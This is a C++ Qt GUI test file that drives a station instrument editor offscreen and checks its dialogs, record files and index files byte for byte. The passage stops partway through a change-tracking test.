// SPDX-License-Identifier: GPL-3.0-or-later
// The station instrument editor driven as a user drives it: the real window
// offscreen over a temporary station folder and calibration data directory,
// the pick dialog answered as it opens, message boxes answered by script, the
// record and index files compared byte for byte.

#include <QComboBox>
#include <QInputMethodEvent>
#include <QLabel>
#include <QLineEdit>
#include <QListWidget>
#include <QProcess>
#include <QTest>
#include <QToolButton>
#include <memory>

#include <sys/mount.h>
#include <unistd.h>

#include "StationUi.h"
#include "platform/FileSystem.h"
#include "station/ui/frmStationGetInstr.h"
#include "station/ui/frmStationModelList.h"
#include "support/Tmpfs.h"
#include "support/ui_ScriptedDialogs.h"
#include "widgets/Mnemonics.h"
#include "widgets/UpDownSpinner.h"

using platform::MessageRequest;
using platform::MsgAnswer;
using platform::MsgButtons;
using platform::MsgDefault;
using platform::MsgIcon;
using stationtest::CalFile;
using stationtest::Click;
using stationtest::ClickEntry;
using stationtest::Find;
using stationtest::Info;
using stationtest::ModalSteps;
using stationtest::Names;
using stationtest::Texts;
using stationtest::Type;
using testsupport::CrLf;
using testsupport::Exists;
using testsupport::ReadBytes;

namespace {

// Message requests are compared whole, caption included, so a changed caption fails the tests just
// as a changed text does.
const char* const kTitle = "Norvale Vantrel";

MessageRequest Exclaim(const std::string& text) {
    return {text, kTitle, MsgButtons::Ok, MsgIcon::Exclamation, MsgDefault::First};
}
const MessageRequest kInvalidDate = Exclaim("Error: Invailed Input Date");
// "Error: Cannot save " (the trailing blank kept), then why.
MessageRequest CannotSave(const std::string& reason) {
    return Exclaim("Error: Cannot save \r\n" + reason);
}
// The reason line of a "Cannot save" message box; empty when it is none.
std::string CannotSaveReason(const MessageRequest& m) {
    const std::string first = "Error: Cannot save \r\n";
    if (m.text.rfind(first, 0) != 0 || m.icon != MsgIcon::Exclamation || m.title != kTitle) {
        return "";
    }
    return m.text.substr(first.size());
}
const MessageRequest kChangedQuestion{"Instruemnt Data was changed. Do you want to save it?",
                                      "Instrument data was changed.", MsgButtons::YesNoCancel,
                                      MsgIcon::Information, MsgDefault::First};
const MessageRequest kAlreadyThere = Info("This instrment is already exist.");

// Gives the bytes of a full twelve-line record in the order the editor writes it. Fields without a
// parameter stay empty but keep the space after their label, which counts in a byte comparison.
// The due date is passed in the written form, without a leading zero: "1 JAN 2009".
std::string Record(const std::string& model, const std::string& serial, const std::string& due,
                   const std::string& comment, const std::string& type = "",
                   const std::string& options = "") {
    return CrLf({"MODEL NUMBER " + model, "SERIAL NUMBER " + serial, "ADDRESS TYPE " + type,
                 "ADDRESS ", "STATION ", "OPTIONS " + options, "AVAILABILITY ",
                 "CAL DUE DATE " + due, "ASSET ", "TRACE ", "COMMENT " + comment, "CAL DATA "});
}

// Gives each test an empty station LINE1 and three calibration files, then drives one editor
// window held in form_. Records a test needs at the start are written before Open, since the list
// is filled as the window opens. The lookup helpers, Press and AddInstrument work on form_ and so
// need Open first. Answers for message boxes queue in dialogs_ and actions for modal windows in
// steps_; both must be queued before the click that brings the box or window up, because the
// results are checked as soon as that click returns.
class StationEditorTest : public stationtest::StationFixture {
protected:
    void SetUp() override {
        StationFixture::SetUp();
        tmp_.Write("cal/PW20A/SN00001", CalFile("PW20A", "11111", "20060315", "one"));
        // Due dates go in as year, month and day in digits and come out in records with a month
        // name: 20071231 becomes "31 DEC 2007".
        tmp_.Write("cal/PW20A/SN00002", CalFile("PW20A", "22222", "20071231", "two"));
        tmp_.Write("cal/AT50G/SN00003", CalFile("AT50G", "33333", "20080229", "three"));
        tmp_.MakeFolder("st/LINE1");
    }

    // The station name has to be set between construction and show: once shown, the title and the
    // list already belong to that station. A second call replaces the window and leaves references
    // to the first one dead.
    frmStationModelList& Open(const std::string& station = "LINE1") {
        form_ = std::make_unique<frmStationModelList>();
        form_->stStationName = station;
        form_->show();
        EXPECT_TRUE(QTest::qWaitForWindowExposed(form_.get()));
        return *form_;
    }

    // The number is part of the object name, not a row. As the tests use them: 0 model, 2 address,
    // 3 station, 4 options, 5 availability, 8 day, 6 year, 9 asset, 10 trace, 11 comment, 12 cal
    // data. Serial number, address type and month are combo boxes and are reached through Combo.
    QLineEdit* Data(int index) const {
        return Find<QLineEdit>(form_.get(), QStringLiteral("txtData(%1)").arg(index));
    }
    QListWidget* List() const { return Find<QListWidget>(form_.get(), "LstInstrment"); }
    QComboBox* Combo(const char* name) const {
        return Find<QComboBox>(form_.get(), QString::fromLatin1(name));
    }
    QPushButton* Button(const char* name) const {
        return Find<QPushButton>(form_.get(), QString::fromLatin1(name));
    }
    void Press(const char* name) { Click(form_.get(), name); }
    // Queues the OK of `n` message boxes.
    void Ok(int n = 1) {
        for (int i = 0; i < n; ++i) {
            dialogs_.AnswerMessage(MsgAnswer::Ok);
        }
    }

    // Add Instrment, picking `model` and the serial list's row `row`.
    void AddInstrument(const QString& model, int row) {
        // Only queued here; it runs while Press below is still inside the pick dialog. An ASSERT
        // that fails in it leaves this step, not the test.
        steps_.Then([model, row](QWidget* w) {
            auto* pick = qobject_cast<frmStationGetInstr*>(w);
            ASSERT_NE(pick, nullptr);
            auto* models = Find<QListWidget>(pick, "LstInstrment");
            auto* serials = Find<QListWidget>(pick, "lstSerialNumber");
            ClickEntry(models, model);
            ASSERT_LT(row, serials->count());
            // The row is clicked by position, not by text, so the caller need not know the serial
            // number. visualItemRect is in viewport coordinates, hence the click on the viewport
            // and not on the list itself.
            const QRect r = serials->visualItemRect(serials->item(row));
            QTest::mouseClick(serials->viewport(), Qt::LeftButton, {}, r.center());
            Click(pick, "btnAdd");
        });
        Press("btnAdd");
        // If the pick dialog never opened, the step is still queued; this catches it here, before
        // a later modal window could use it up.
        EXPECT_TRUE(steps_.AllUsed());
    }

    // Picks entry `index` of a combo box's list with the arrow keys (each
    // key press is a choice of the entry it moves to, as with the mouse).
    static void Choose(QComboBox* box, int index) {
        box->setFocus();
        // A key press must move to the entry to count as a choice, so a box already there is first
        // moved off by one. For index 1 that is Up to 0 and Down again; for index 0 it is Down to
        // 1 and Up again.
        if (box->currentIndex() == index) {
            QTest::keyClick(box, index > 0 ? Qt::Key_Up : Qt::Key_Down);
        }
        // The index must exist in the list. Arrow keys stop at the last entry, so a larger index
        // would keep this loop running. A box with no current entry, index -1, also comes up
        // through here.
        while (box->currentIndex() < index) {
            QTest::keyClick(box, Qt::Key_Down);
        }
        while (box->currentIndex() > index) {
            QTest::keyClick(box, Qt::Key_Up);
        }
        EXPECT_EQ(box->currentIndex(), index);
    }

    testsupport::ScriptedDialogs dialogs_;
    ModalSteps steps_;
    std::unique_ptr<frmStationModelList> form_;
};

TEST_F(StationEditorTest, ControlsBeforeAnyRecord) {
    frmStationModelList& f = Open();
    EXPECT_EQ(f.windowTitle().toStdString(), "LINE1 - Station Data Edit - Norvale Vantrel");
    EXPECT_EQ(Find<QLabel>(&f, "lbStation")->text(), "StationName :  LINE1");
    EXPECT_EQ(Find<QLabel>(&f, "Label2")->text(), "Current Station Instrments");
    const Names labels = {"MODEL NUMBER", "SERIAL NUMBER", "ADDRESS TYPE", "ADDRESS",
                          "STATION",      "OPTIONS",       "AVAILABILITY", "CAL DUE DATE",
                          "ASSET",        "TRACE",         "COMMENT",      "CAL DATA"};
    for (size_t i = 0; i < labels.size(); ++i) {
        EXPECT_EQ(WithoutMnemonic(Find<QLabel>(&f, QStringLiteral("Label(%1)").arg(i))->text())
                      .toStdString(),
                  labels[i]);
    }
    const std::vector<std::pair<const char*, const char*>> buttons = {
        {"btnAdd", "Add Instrment"},
        {"btnDelete", "Delete Instrment"},
        {"btnClear", "Clear Instrment List"},
        {"btnSave", "Save Instrment Data"},
        {"btnReturn", "Return"}};
    for (const auto& [name, text] : buttons) {
        EXPECT_EQ(WithoutMnemonic(Button(name)->text()).toStdString(), text);
    }
    EXPECT_EQ(Texts(List()), Names{"No Model"});
    EXPECT_FALSE(List()->isEnabled());
    EXPECT_EQ(Data(8)->text(), "Day");
    EXPECT_EQ(Data(6)->text(), "Year");
    EXPECT_TRUE(Data(0)->isReadOnly());
    EXPECT_EQ(Texts(Combo("cmbCalMonth")), (Names{"", "JAN", "FEB", "MAR", "APR", "MAY", "JUN",
                                                  "JUL", "AUG", "SEP", "OCT", "NOV", "DEC"}));
    EXPECT_FALSE(Combo("cmbCalMonth")->isEditable());
    EXPECT_EQ(Texts(Combo("cmbAddressType")), (Names{"GP-IB", "GPIO", "SERIAL", "NONE"}));
    EXPECT_FALSE(Combo("cmbAddressType")->isEditable());
    EXPECT_TRUE(Combo("cmbSerial")->isEditable());
    auto* day = Find<UpDownSpinner>(&f, "UpDown3");
    auto* year = Find<UpDownSpinner>(&f, "UpDown1");
    EXPECT_EQ(day->Minimum(), 1);
    EXPECT_EQ(day->Maximum(), 31);
    EXPECT_EQ(year->Minimum(), 1900);
    EXPECT_EQ(year->Maximum(), 2037);
    EXPECT_EQ(year->Position(), 2000);
    EXPECT_FALSE(Button("btnSave")->isEnabled());
    // Nothing shown yet: edits enable nothing, Return asks nothing.
    Type(Data(2), "7");
    EXPECT_FALSE(Button("btnSave")->isEnabled());
    QTest::mouseClick(year->UpButton(), Qt::LeftButton);
    EXPECT_EQ(Data(6)->text(), "2001");
    Press("btnReturn");
    EXPECT_TRUE(dialogs_.messages().empty());
    EXPECT_FALSE(f.isVisible());
    EXPECT_EQ(ReadBytes(St("LINE1/INDEX")), CrLf({"INDEX"}));
}

TEST_F(StationEditorTest, TabFollowsTheWindowsOrder) {
    // Without a record the list would be disabled and could not take the focus the tab order
    // starts from.
    tmp_.Write("st/LINE1/PW20A", Record("PW20A", "11111", "15 MAR 2006", "x"));
    Open();
    EXPECT_EQ(QApplication::focusWidget(), List());
    const Names expected = {"LstInstrment", "txtData(0)",  "cmbSerial",   "cmbAddressType",
                            "txtData(2)",   "txtData(3)",  "txtData(4)",  "txtData(5)",
                            "txtData(8)",   "cmbCalMonth", "txtData(6)",  "txtData(9)",
                            "txtData(10)",  "txtData(11)", "txtData(12)", "btnAdd",
                            "btnDelete",    "btnClear",    "btnReturn"};  // Save is disabled
    Names seen;
    // Each widget is noted before Tab leaves it, so the first name is the one focused on opening,
    // and where the last Tab leads is not checked.
    for (size_t i = 0; i < expected.size(); ++i) {
        QWidget* w = QApplication::focusWidget();
        ASSERT_NE(w, nullptr);
        // The serial box's own line edit stands for its combo box.
        if (qobject_cast<QComboBox*>(w->parentWidget()) != nullptr) {
            w = w->parentWidget();
        }
        seen.push_back(w->objectName().toStdString());
        QTest::keyClick(w, Qt::Key_Tab);
    }
    EXPECT_EQ(seen, expected);
}

TEST_F(StationEditorTest, AddIntoAnEmptyStationWritesTheRecordAtOnce) {
    frmStationModelList& f = Open();
    AddInstrument("PW20A", 0);
    EXPECT_TRUE(dialogs_.messages().empty());
    EXPECT_EQ(Texts(List()), Names{"PW20A"});
    EXPECT_TRUE(List()->isEnabled());
    // Save was never pressed: the addition itself wrote the file. ADDRESS TYPE is empty because no
    // type had been shown or chosen before.
    EXPECT_EQ(ReadBytes(St("LINE1/PW20A")), Record("PW20A", "11111", "15 MAR 2006", "one"));
    EXPECT_EQ(Texts(Combo("cmbSerial")), (Names{"11111", "22222"}));
    EXPECT_FALSE(Button("btnSave")->isEnabled());
    // Two separate states: Save is disabled since the record is on disk, yet tracking is on, and
    // tracking is what makes Return ask.
    EXPECT_TRUE(f.TrackChanges());

    // Return after the addition asks; No writes the index and closes.
    dialogs_.AnswerMessage(MsgAnswer::No);
    Press("btnReturn");
    EXPECT_EQ(dialogs_.messages(), std::vector<MessageRequest>{kChangedQuestion});
    EXPECT_FALSE(f.isVisible());
    // The index lists one model per line and ends with the line INDEX.
    EXPECT_EQ(ReadBytes(St("LINE1/INDEX")), CrLf({"PW20A", "INDEX"}));
}

TEST_F(StationEditorTest, AddKeepsTheFieldsThePickDoesNotSet) {
    tmp_.Write("st/LINE1/AT50G", Record("AT50G", "33333", "29 FEB 2008", "three", "GPIO"));
    Open();
    ClickEntry(List(), "AT50G");
    // Typed while AT50G is shown and never saved. The pick replaces model, serial number, due date
    // and comment but leaves this text and the GPIO type on screen, so both go into PW20A's new
    // record.
    Type(Data(3), "bench 4");
    AddInstrument("PW20A", 1);
    EXPECT_EQ(Texts(List()), (Names{"AT50G", "PW20A"}));
    std::string expected = Record("PW20A", "22222", "31 DEC 2007", "two", "GPIO");
    // Swaps the empty STATION line for the typed one; 8 is the length of "STATION " with its
    // space.
    expected.replace(expected.find("STATION "), 8, "STATION bench 4");
    EXPECT_EQ(ReadBytes(St("LINE1/PW20A")), expected);
}

TEST_F(StationEditorTest, TheSameModelTwiceIsRefusedAlsoInItsQxForm) {
    // Only the model number inside the file counts, not its folder: "QX PW20A" here and "PW20A
    // Opt001" below both reduce to PW20A, which the station already has.
    tmp_.Write("cal/OLDPW/SN00004", CalFile("QX PW20A", "44444"));
    tmp_.Write("cal/OPTPW/SN00005", CalFile("PW20A Opt001", "55555"));
    const std::string existing = Record("PW20A", "11111", "15 MAR 2006", "kept");
    tmp_.Write("st/LINE1/PW20A", existing);
    Open();
    // One OK for each of the three refusals to come.
    Ok(3);
    AddInstrument("PW20A", 1);
    AddInstrument("OLDPW", 0);
    AddInstrument("OPTPW", 0);
    EXPECT_EQ(dialogs_.messages(),
              (std::vector<MessageRequest>{kAlreadyThere, kAlreadyThere, kAlreadyThere}));
    // The refusal comes before anything is written, so the record keeps its old comment "kept".
    EXPECT_EQ(ReadBytes(St("LINE1/PW20A")), existing);
    EXPECT_EQ(Texts(List()), Names{"PW20A"});
}

TEST_F(StationEditorTest, TheQxFormIsRecordedUnderItsCleanModelNumber) {
    tmp_.Write("cal/OLDPW/SN00004", CalFile("QX PW20A Opt001", "44444", "20090101", "old"));
    Open();
    AddInstrument("OLDPW", 0);
    EXPECT_EQ(Texts(List()), Names{"PW20A"});
    // Prefix and option suffix are both dropped before the name is used for the list, the file and
    // the MODEL NUMBER line. The dropped Opt001 does not turn up on the OPTIONS line, which stays
    // empty.
    EXPECT_EQ(ReadBytes(St("LINE1/PW20A")), Record("PW20A", "44444", "1 JAN 2009", "old"));
}

TEST_F(StationEditorTest, AddUsesTheFolderThePickDialogListed) {
    // A PW20A-folder file whose header names another model, and that
    // model's own folder with a different file at the same position.
    tmp_.Write("cal/PW20A/SN00000", CalFile("PW30A", "AAAAA", "20100505", "right"));
    // Row 0 of the PW30A folder. Looking the picked row up again by the header's model number
    // would land here and bring in BBBBB and "wrong".
    tmp_.Write("cal/PW30A/SN00009", CalFile("PW30A", "BBBBB", "20110606", "wrong"));
    Open();
    AddInstrument("PW20A", 0);
    // The serial box follows the folder the pick dialog listed; PW30A's own folder would offer
    // BBBBB alone.
    EXPECT_EQ(Texts(Combo("cmbSerial")), (Names{"AAAAA", "11111", "22222"}));
    EXPECT_EQ(Combo("cmbSerial")->currentText(), "AAAAA");
    EXPECT_EQ(ReadBytes(St("LINE1/PW30A")), Record("PW30A", "AAAAA", "5 MAY 2010", "right"));
}

TEST_F(StationEditorTest, ACalibrationFileWithoutDueDateLeavesTheModelUnsaved) {
    // The empty string is the due date. The other fields are complete, so the date is the only
    // thing the save can refuse.
    tmp_.Write("cal/PW30A/SN00007", CalFile("PW30A", "77777", "", "no due"));
    Open();
    Ok();
    AddInstrument("PW30A", 0);
    EXPECT_EQ(dialogs_.messages(), std::vector<MessageRequest>{kInvalidDate});
    // The save that belongs to the addition fails on the date, but the model stays in the list and
    // its data in the fields. Until a save succeeds the list shows an entry that has no file.
    EXPECT_EQ(Texts(List()), Names{"PW30A"});
    EXPECT_FALSE(Exists(St("LINE1/PW30A")));
    EXPECT_EQ(Combo("cmbCalMonth")->currentText(), "");
    EXPECT_EQ(Data(0)->text(), "PW30A");
    // Entering a valid date and saving writes it.
    Choose(Combo("cmbCalMonth"), 4);
    Type(Data(8), "30");
    Type(Data(6), "2012");
    EXPECT_TRUE(Button("btnSave")->isEnabled());
    Press("btnSave");
    EXPECT_EQ(ReadBytes(St("LINE1/PW30A")), Record("PW30A", "77777", "30 APR 2012", "no due"));
    EXPECT_FALSE(Button("btnSave")->isEnabled());
}

TEST_F(StationEditorTest, NoCalibrationDataAtAll) {
    tmp_.MakeFolder("cal2/EMPTY");
    // Set before Open, so the window works from this directory from the start. Its only folder is
    // empty and counts as no data.
    gCalibrationDir = tmp_ / "cal2";
    Open();
    Ok();
    Press("btnAdd");
    const MessageRequest noData{
        "There is no equipment calibration data.\r\nIt's not possible to add it.",
        "No data is availval.", MsgButtons::Ok, MsgIcon::Information, MsgDefault::First};
    EXPECT_EQ(dialogs_.messages(), std::vector<MessageRequest>{noData});
    // The message takes the place of the pick dialog, which must not have opened at all.
    EXPECT_TRUE(steps_.seen.empty());
}

TEST_F(StationEditorTest, CancelledPickAddsNothing) {
    Open();
    steps_.Then([](QWidget* w) { Click(w, "btnCancel"); });
    Press("btnAdd");
    steps_.Then([](QWidget* w) { w->close(); });
    Press("btnAdd");
    EXPECT_EQ(Texts(List()), Names{"No Model"});
    // Not even an index is there, as Return was never pressed.
    EXPECT_EQ(platform::ListFolder(St("LINE1")).size(), 0U);
    EXPECT_TRUE(dialogs_.messages().empty());
}

TEST_F(StationEditorTest, ARecordIsShownByItsLabelsRules) {
    tmp_.Write(
        "st/LINE1/PW20A",
        CrLf({"MODEL NUMBER PW20A", "SERIAL NUMBER 22222", "ADDRESS TYPE QX-IB", "ADDRESS 13",
              "STATION bench, left", "OPTIONS 001", "AVAILABILITY YES", "CAL DUE DATE 05 APR 2006",
              "ASSET A1", "TRACE T1", "COMMENT checked, adjusted", "CAL DATA PW20A/SN22222"}));
    tmp_.Write("st/LINE1/AT50G", CrLf({"MODEL NUMBER AT50G", "ADDRESS TYPE", "CAL DUE DATE"}));
    frmStationModelList& f = Open();
    EXPECT_EQ(Texts(List()), (Names{"AT50G", "PW20A"}));
    ClickEntry(List(), "PW20A");
    EXPECT_EQ(Data(0)->text(), "PW20A");
    EXPECT_EQ(Combo("cmbSerial")->currentText(), "22222");
    EXPECT_EQ(Texts(Combo("cmbSerial")), (Names{"11111", "22222"}));
    EXPECT_EQ(Combo("cmbAddressType")->currentText(), "GP-IB");
    EXPECT_EQ(Data(2)->text(), "13");
    EXPECT_EQ(Data(3)->text(), "bench, left");
    EXPECT_EQ(Data(4)->text(), "001");
    EXPECT_EQ(Data(5)->text(), "YES");
    EXPECT_EQ(Data(8)->text(), "5");
    EXPECT_EQ(Combo("cmbCalMonth")->currentText(), "APR");
    EXPECT_EQ(Data(6)->text(), "2006");
    EXPECT_EQ(Data(9)->text(), "A1");
    EXPECT_EQ(Data(10)->text(), "T1");
    EXPECT_EQ(Data(11)->text(), "checked, adjusted");
    EXPECT_EQ(Data(12)->text(), "PW20A/SN22222");
    EXPECT_FALSE(Button("btnSave")->isEnabled());
    EXPECT_TRUE(f.TrackChanges());

    ClickEntry(List(), "AT50G");
    EXPECT_EQ(Combo("cmbAddressType")->currentText(), "NONE");
    EXPECT_EQ(Data(8)->text(), "1");
    EXPECT_EQ(Combo("cmbCalMonth")->currentText(), "JAN");
    EXPECT_EQ(Data(6)->text(), "2000");
    EXPECT_EQ(Texts(Combo("cmbSerial")), Names{"33333"});
    // Lines the record does not have show nothing.
    EXPECT_EQ(Combo("cmbSerial")->currentText(), "");
    EXPECT_EQ(Data(11)->text(), "");

    // Saved again: GP-IB, the commas kept.
    ClickEntry(List(), "PW20A");
    Type(Data(9), "A2");
    Press("btnSave");
    EXPECT_EQ(
        ReadBytes(St("LINE1/PW20A")),
        CrLf({"MODEL NUMBER PW20A", "SERIAL NUMBER 22222", "ADDRESS TYPE GP-IB", "ADDRESS 13",
              "STATION bench, left", "OPTIONS 001", "AVAILABILITY YES", "CAL DUE DATE 5 APR 2006",
              "ASSET A2", "TRACE T1", "COMMENT checked, adjusted", "CAL DATA PW20A/SN22222"}));
}

// Two records of one station, the second one's file leaving lines out: it
// shows none of the first one's values, and its save writes none of them.
TEST_F(StationEditorTest, ARecordShowsOnlyWhatItsFileHolds) {
    const std::string at50h =
        CrLf({"MODEL NUMBER AT50H", "SERIAL NUMBER 33333", "ADDRESS TYPE GPIO", "ADDRESS 12",
              "STATION bench 4", "OPTIONS 002", "AVAILABILITY YES", "CAL DUE DATE 5 APR 2006",
              "ASSET A1", "TRACE T1", "COMMENT annual", "CAL DATA AT50H/SN33333"});
    tmp_.Write("st/LINE1/AT50H", at50h);
    tmp_.Write("st/LINE1/PW10A", CrLf({"MODEL NUMBER PW10A", "ASSET P1"}));
    tmp_.Write("st/LINE1/PW20A", "");
    frmStationModelList& f = Open();
    const auto expectShown = [&](const char* model, const Names& serials, const char* asset) {
        SCOPED_TRACE(model);
        EXPECT_EQ(Data(0)->text(), model);
        EXPECT_EQ(Texts(Combo("cmbSerial")), serials);
        EXPECT_EQ(Combo("cmbSerial")->currentText(), "");
        EXPECT_EQ(Combo("cmbAddressType")->currentText(), "NONE");
        for (int box : {2, 3, 4, 5, 10, 11, 12}) {
            EXPECT_EQ(Data(box)->text(), "") << "txtData(" << box << ")";
        }
        EXPECT_EQ(Data(9)->text(), asset);
        EXPECT_EQ(Data(8)->text(), "1");
        EXPECT_EQ(Combo("cmbCalMonth")->currentText(), "JAN");
        EXPECT_EQ(Data(6)->text(), "2000");
        EXPECT_FALSE(Button("btnSave")->isEnabled());
        EXPECT_TRUE(f.TrackChanges());
    };
    const auto saved = [](const std::string& model, const std::string& asset) {
        return CrLf({"MODEL NUMBER " + model, "SERIAL NUMBER ", "ADDRESS TYPE NONE", "ADDRESS ",
                     "STATION ", "OPTIONS ", "AVAILABILITY ", "CAL DUE DATE 1 JAN 2000",
                     "ASSET " + asset, "TRACE T9", "COMMENT ", "CAL DATA "});
    };

    ClickEntry(List(), "AT50H");
    EXPECT_EQ(Data(2)->text(), "12");
    ClickEntry(List(), "PW10A");
    expectShown("PW10A", {}, "P1");
    Type(Data(10), "T9");
    Press("btnSave");
    EXPECT_EQ(ReadBytes(St("LINE1/PW10A")), saved("PW10A", "P1"));

    // An empty file: the model its name gives, nothing else.
    ClickEntry(List(), "AT50H");
    ClickEntry(List(), "PW20A");
    expectShown("PW20A", {"11111", "22222"}, "");
    Type(Data(10), "T9");
    Press("btnSave");
    EXPECT_EQ(ReadBytes(St("LINE1/PW20A")), saved("PW20A", ""));
    EXPECT_EQ(ReadBytes(St("LINE1/AT50H")), at50h);
    EXPECT_TRUE(dialogs_.messages().empty());
}

// A record file that cannot be read (here: over the size limit) shows no
// fields at all, so nothing of the record shown before can be saved under
// its name; the reason is shown.
TEST_F(StationEditorTest, ARecordThatCannotBeReadShowsNothingAndSaysWhy) {
    tmp_.Write("st/LINE1/AT50H", Record("AT50H", "33333", "5 APR 2006", "annual", "GPIO"));
    tmp_.Write("st/LINE1/PW10A", Record("PW10A", "1", "1 MAY 2007", "big"));
    ASSERT_EQ(::truncate(St("LINE1/PW10A").c_str(), platform::kMaxFileBytes + 1), 0);
    frmStationModelList& f = Open();
    ClickEntry(List(), "AT50H");
    Ok();
    ClickEntry(List(), "PW10A");
    ASSERT_EQ(dialogs_.messages().size(), 1U);
    const MessageRequest& m = dialogs_.messages()[0];
    EXPECT_EQ(m.text.rfind("The station record could not be read.\r\n", 0), 0U) << m.text;
    EXPECT_NE(m.text.find(St("LINE1/PW10A")), std::string::npos) << m.text;
    EXPECT_EQ(m.icon, MsgIcon::Exclamation);
    EXPECT_EQ(Data(0)->text(), "");
    EXPECT_EQ(Data(11)->text(), "");
    EXPECT_EQ(Combo("cmbAddressType")->currentText(), "NONE");
    EXPECT_FALSE(f.TrackChanges());
    Type(Data(11), "mine");
    EXPECT_FALSE(Button("btnSave")->isEnabled());
    dialogs_.Clear();
    Press("btnReturn");
    EXPECT_TRUE(dialogs_.messages().empty());
    EXPECT_EQ(platform::FileSizeOf(St("LINE1/PW10A")), platform::kMaxFileBytes + 1);
}

// Fields longer than a text box holds by default (32,767 characters) are
// shown, and saved after an edit of another field, whole.
TEST_F(StationEditorTest, FieldsOfAnyLengthAreKeptWhole) {
    const auto record = [](const std::string& asset) {
        const auto text = [](char c) { return std::string(40000, c); };
        return CrLf({"MODEL NUMBER PW20A", "SERIAL NUMBER " + text('7'), "ADDRESS TYPE GPIO",
                     "ADDRESS " + text('a'), "STATION " + text('s'), "OPTIONS " + text('o'),
                     "AVAILABILITY " + text('v'), "CAL DUE DATE 15 MAR 2006", "ASSET " + asset,
                     "TRACE " + text('t'), "COMMENT " + text('c'), "CAL DATA " + text('d')});
    };
    tmp_.Write("st/LINE1/PW20A", record("A1"));
    Open();
    ClickEntry(List(), "PW20A");
    EXPECT_EQ(Data(11)->text().size(), 40000);
    EXPECT_EQ(Combo("cmbSerial")->currentText().size(), 40000);
    Type(Data(9), "A2");
    Press("btnSave");
    EXPECT_TRUE(dialogs_.messages().empty());
    EXPECT_EQ(ReadBytes(St("LINE1/PW20A")), record("A2"));
}

// A calibration header "QX  PW20A" gives the model number "PW20A": the
// record file and its first line use that one name, so showing and saving
// the record again makes no second file.
TEST_F(StationEditorTest, AModelNumberWithAStrayBlankIsRecordedUnderOneName) {
    tmp_.Write("cal/OLDPW/SN00004", CalFile("QX  PW20A", "44444", "20090101", "old"));
    Open();
    AddInstrument("OLDPW", 0);
    EXPECT_EQ(Texts(List()), Names{"PW20A"});
    EXPECT_EQ(ReadBytes(St("LINE1/PW20A")), Record("PW20A", "44444", "1 JAN 2009", "old"));
    ClickEntry(List(), "PW20A");
    Type(Data(9), "A2");
    Press("btnSave");
    EXPECT_TRUE(dialogs_.messages().empty());
    EXPECT_EQ(testsupport::AllNames(St("LINE1")), Names{"PW20A"});
}

// A record whose model number names another record of the station (its
// file's first line names another model, or a serial choice brought one) is
// saved over that record only when the user says so.
TEST_F(StationEditorTest, ASaveOverAnotherRecordOfTheStationAsksFirst) {
    const std::string pw20a = Record("PW20A", "11111", "15 MAR 2006", "the PW20A");
    const std::string at50g = Record("AT50G", "33333", "29 FEB 2008", "the AT50G");
    tmp_.Write("st/LINE1/PW20A", pw20a);
    tmp_.Write("st/LINE1/AT50G", at50g);
    tmp_.Write("st/LINE1/PW20A-old", Record("PW20A", "22222", "31 DEC 2007", "older"));
    // A file of the PW20A folder whose header names the AT50G.
    tmp_.Write("cal/PW20A/SN00003", CalFile("AT50G", "33334", "20090101", "moved"));
    Open();
    const auto question = [&](const std::string& file) {
        return MessageRequest{"The file " + St("LINE1/" + file) +
                                  " is another instrument record of this station.\r\nReplace it "
                                  "with the data of this window?",
                              kTitle, MsgButtons::YesNo, MsgIcon::Exclamation, MsgDefault::Second};
    };

    ClickEntry(List(), "PW20A-old");
    Type(Data(9), "A9");
    dialogs_.AnswerMessage(MsgAnswer::No);
    Press("btnSave");
    EXPECT_EQ(dialogs_.messages(), std::vector<MessageRequest>{question("PW20A")});
    EXPECT_EQ(ReadBytes(St("LINE1/PW20A")), pw20a);
    EXPECT_TRUE(Button("btnSave")->isEnabled());
    dialogs_.Clear();
    dialogs_.AnswerMessage(MsgAnswer::Yes);
    Press("btnSave");
    EXPECT_EQ(dialogs_.messages(), std::vector<MessageRequest>{question("PW20A")});
    EXPECT_NE(ReadBytes(St("LINE1/PW20A")).find("\r\nCOMMENT older\r\n"), std::string::npos);
    // Saved there, the window now shows that record: the next save asks
    // nothing.
    dialogs_.Clear();
    Type(Data(9), "A10");
    Press("btnSave");
    EXPECT_TRUE(dialogs_.messages().empty());

    // The serial choice of a file naming the AT50G.
    ClickEntry(List(), "PW20A");
    Choose(Combo("cmbSerial"), 2);
    EXPECT_EQ(Data(0)->text(), "AT50G");
    dialogs_.Clear();
    dialogs_.AnswerMessage(MsgAnswer::No);
    Press("btnSave");
    EXPECT_EQ(dialogs_.messages(), std::vector<MessageRequest>{question("AT50G")});
    EXPECT_EQ(ReadBytes(St("LINE1/AT50G")), at50g);
}

TEST_F(StationEditorTest, AnAddressTypeTheListDoesNotOfferIsKept) {
    tmp_.Write("st/LINE1/PW20A", Record("PW20A", "11111", "15 MAR 2006", "x", "USB"));
    Open();
    ClickEntry(List(), "PW20A");
    EXPECT_EQ(Combo("cmbAddressType")->currentText(), "USB");
    Type(Data(9), "A2");
    Press("btnSave");
    // The line breaks on both sides make this match the whole line, not a longer value that starts
    // with USB.
    EXPECT_NE(ReadBytes(St("LINE1/PW20A")).find("\r\nADDRESS TYPE USB\r\n"), std::string::npos);
    // The unknown type has been added to the box as a fifth entry, which is how it can be shown
    // and saved without being editable.
    EXPECT_EQ(Texts(Combo("cmbAddressType")), (Names{"GP-IB", "GPIO", "SERIAL", "NONE", "USB"}));
}

TEST_F(StationEditorTest, ARecordWithoutItsModelLineIsShownUnderItsFileName) {
    tmp_.Write("st/LINE1/PW20A", Record("PW20A", "11111", "15 MAR 2006", "x"));
    tmp_.Write("st/LINE1/AT50G", CrLf({"SERIAL NUMBER 33333", "CAL DUE DATE 1 JAN 2009"}));
    const std::string pw20a = ReadBytes(St("LINE1/PW20A"));
    Open();
    // Puts PW20A into the model field first. If the missing model line merely left the field
    // alone, as other missing lines do, AT50G's save would go into PW20A's file.
    ClickEntry(List(), "PW20A");
    ClickEntry(List(), "AT50G");
    EXPECT_EQ(Data(0)->text(), "AT50G");
    Type(Data(9), "A9");
    Press("btnSave");
    EXPECT_EQ(ReadBytes(St("LINE1/PW20A")), pw20a);
    EXPECT_NE(ReadBytes(St("LINE1/AT50G")).find("MODEL NUMBER AT50G\r\n"), std::string::npos);
}

TEST_F(StationEditorTest, ChangeTracking) {
    tmp_.Write("st/LINE1/PW20A", Record("PW20A", "11111", "15 MAR 2006", "x"));
    frmStationModelList& f = Open();
    ClickEntry(List(), "PW20A");
    QLineEdit* serialBox = Combo("cmbSerial")->lineEdit();
    Type(serialBox, "999");
    EXPECT_FALSE(Button("btnSave")->isEnabled());  // typing a serial does not count
